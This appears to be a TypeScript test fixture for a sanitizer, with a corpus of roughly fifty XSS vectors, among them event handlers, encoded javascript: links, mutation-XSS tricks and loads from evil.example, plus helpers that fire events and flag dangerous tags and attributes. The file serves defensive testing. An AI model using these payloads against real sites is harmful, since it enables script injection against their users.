// The XSS corpus: vectors of server HTML that try to run script, and the readers that tell
// whether any of them ran or left something dangerous behind. jsdom runs inline handlers, so
// every handler left in place calls the canary when its event is fired.
import { beforeEach } from 'vitest'

// the canary: every handler or script of the corpus appends to the document's title, which
// inline handlers reach without any global of the test
export const C = 'document.title+=1'
export const fired = () => document.title
beforeEach(() => {
  document.title = ''
})

const EVENTS = [
  'click',
  'error',
  'load',
  'mouseover',
  'mouseenter',
  'focus',
  'focusin',
  'blur',
  'animationstart',
  'animationend',
  'transitionend',
  'toggle',
  'input',
  'change',
  'submit',
  'pointerdown',
  'touchstart',
  'begin',
  'end',
]

/** Puts the HTML into the page and fires every event at every element, links clicked too. */
export function exercise(html: string): HTMLElement {
  const host = document.createElement('div')
  document.body.appendChild(host)
  host.innerHTML = html
  return exerciseElement(host)
}

/**
 * Fires every event at an element already on screen and at everything inside it; `bubbles`
 * false keeps them from the page's own listeners (a popup's scroll lock reads real touches).
 */
export function exerciseElement(host: Element, bubbles = true): HTMLElement {
  for (const el of [host, ...host.querySelectorAll('*')]) {
    for (const type of EVENTS) el.dispatchEvent(new Event(type, { bubbles }))
    if (el instanceof HTMLElement) el.click()
  }
  return host as HTMLElement
}

const DANGEROUS_TAGS = [
  'script',
  'iframe',
  'object',
  'embed',
  'form',
  'style',
  'svg',
  'math',
  'base',
  'meta',
  'link',
]
const URL_ATTRIBUTES = [
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'srcdoc',
  'background',
  'poster',
  'data',
]

export function dangerIn(host: HTMLElement): string[] {
  const found: string[] = []
  for (const el of host.querySelectorAll('*')) {
    const tag = el.nodeName.toLowerCase()
    if (DANGEROUS_TAGS.includes(tag) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(tag)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (tag === 'a' && name === 'href') found.push('a[href]')
      if (
        URL_ATTRIBUTES.includes(name) &&
        !/^(https?:|data:image\/(png|jpe?g|gif|webp);base64,)/i.test(attr.value)
      )
        found.push(`${tag}[${name}=${attr.value}]`)
      if (name === 'style' && /url\(|expression|position\s*:\s*fixed/i.test(attr.value))
        found.push(`${tag}[style]`)
    }
  }
  return found
}

export const corpus: [string, string][] = [
  ['script element', `<script>${C}</script>`],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', `<img src=x onerror="${C}">`],
  ['img onload with a good src', `<img src="https://img.example/a.png" onload="${C}">`],
  ['body onload', `<body onload="${C}">`],
  ['div onclick', `<div onclick="${C}">tap</div>`],
  ['mixed-case handler', `<p OnMouseOver="${C}">x</p>`],
  ['handler without quotes', `<b onfocus=${C} tabindex=1>x</b>`],
  ['handler after a slash', `<img/src="x"/onerror=${C}>`],
  ['javascript: link', `<a href="javascript:${C}">x</a>`],
  ['javascript: with entities', `<a href="jav&#x09;ascript:${C}">x</a>`],
  [
    'javascript: encoded',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${C}">x</a>`,
  ],
  ['javascript: upper case and spaces', `<a href="  JAVASCRIPT:${C}">x</a>`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: html link', `<a href="data:text/html;base64,PHNjcmlwdD5jYW5hcnkoKTwvc2NyaXB0Pg==">x</a>`],
  ['data: svg picture', `<img src="data:image/svg+xml,<svg onload='${C}'/>">`],
  ['javascript: picture', `<img src="javascript:${C}">`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${C}</script>"></iframe>`],
  ['iframe javascript', `<iframe src="javascript:${C}"></iframe>`],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['form formaction', `<form><button formaction="javascript:${C}">go</button></form>`],
  ['input autofocus', `<input autofocus onfocus="${C}">`],
  ['svg onload', `<svg onload="${C}"></svg>`],
  ['svg script', `<svg><script>${C}</script></svg>`],
  ['svg animate', `<svg><a><animate attributeName="href" values="javascript:${C}"/><text>x</text></a></svg>`],
  ['svg use', '<svg><use href="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=#x"></use></svg>'],
  ['math link', `<math><mi xlink:href="javascript:${C}">x</mi></math>`],
  ['math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror=${C}>`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${C}>">`],
  ['svg style mutation', `<svg></p><style><a id="</style><img src=1 onerror=${C}>">`],
  ['form math mutation', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${C}>`],
  ['template', `<template><img src=x onerror=${C}></template>`],
  ['style element', '<style>body{background:url(https://evil.example/t)}</style>'],
  ['style attribute with url', '<p style="background:url(javascript:alert(1));color:red">x</p>'],
  ['fixed overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%">pay here</div>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base href', '<base href="javascript:alert(1)//">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/s.css">'],
  ['broken markup', `<img src="x" alt="<script>" onerror="${C}"`],
  ['unclosed attribute', `<a href="https://ok.example" onclick="${C}>x`],
  ['comment trick', `<!--<img src="--><img src=x onerror=${C}//">`],
  ['details ontoggle', `<details open ontoggle="${C}">x</details>`],
  ['video poster', `<video poster="javascript:${C}"><source onerror="${C}"></video>`],
  ['marquee onstart', `<marquee onstart="${C}">x</marquee>`],
  ['select autofocus', `<select autofocus onfocus="${C}"></select>`],
  ['textarea closing', `<textarea></textarea><img src=x onerror=${C}>`],
  ['dom clobbering', '<img name="cookie"><form id="location"></form>'],
]
